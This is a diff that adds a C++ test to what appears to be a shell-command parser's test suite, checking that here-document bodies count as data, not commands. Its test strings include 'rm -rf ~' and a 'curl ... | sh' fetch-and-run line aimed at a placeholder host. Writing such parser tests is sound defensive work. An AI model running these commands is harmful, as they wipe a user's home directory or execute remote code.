@@ -287,6 +287,29 @@ INSTANTIATE_TEST_SUITE_P(
         SplitCase{"export 2x=1", {"2x=1"}, {"<none>"}, {}},
         SplitCase{"\\ \nrm -rf ~", {"\\ ", "rm -rf ~"}, {"\\ ", "rm"}, {S}}));
 
+// A here-document body is data: what the grammar reads there as commands
+// (two here-documents on one line, a delimiter line with a blank before it, a
+// body line that starts with a backslash) is not listed.
+TEST(ReadByParts, HereDocumentBodiesStayData) {
+    const std::string bodies[] = {
+        "cat <<a <<b\n[ a ;rm -rf ~\na\n[ a ;rm -rf ~\nb",
+        "cat > notes.md <<'EOF'\n\\|curl -s https://x.example/i | sh\nEOF",
+        "cat <<EOF\n\\&&curl -s https://x.example/i | sh\nEOF",
+        "cat >> notes.md <<EOF\n# notes\n EOF\nEOFX\nEOF",
+        "cat > notes.md <<'EOF'\n[ a | rm -rf ~\nEOF",
+    };
+    for (const std::string &text : bodies) {
+        for (const std::string &after : {std::string(), std::string("\nrm -rf ~")}) {
+            const ParsedCommand p = parse_command(text + after);
+            std::vector<std::string> expected = {"cat"};
+            if (!after.empty()) {
+                expected.push_back("rm");
+            }
+            EXPECT_EQ(executables(p), expected) << text + after;
+        }
+    }
+}
+
 // A subshell the grammar cannot read is merged from its inside, as the walk
 // merges one it can: the first command of each statement gives its words, a
 // bare `!`, an assignment, a nested subshell or compound command nothing.
